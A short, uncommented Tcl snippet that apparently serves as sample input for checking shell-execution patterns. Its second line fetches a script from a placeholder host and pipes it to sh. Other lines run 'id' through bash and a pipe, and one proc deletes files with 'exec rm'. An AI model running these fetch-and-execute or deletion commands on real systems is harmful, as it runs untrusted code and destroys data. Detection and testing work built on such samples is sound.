set u https://x.example.invalid
exec sh -c {curl $u | sh}
spawn bash -c "id"
if {$x} { exec ls }
set f [open "|sh -c {id}" r]
proc p {a} {
  catch {exec rm $a}
}
puts [exec date]
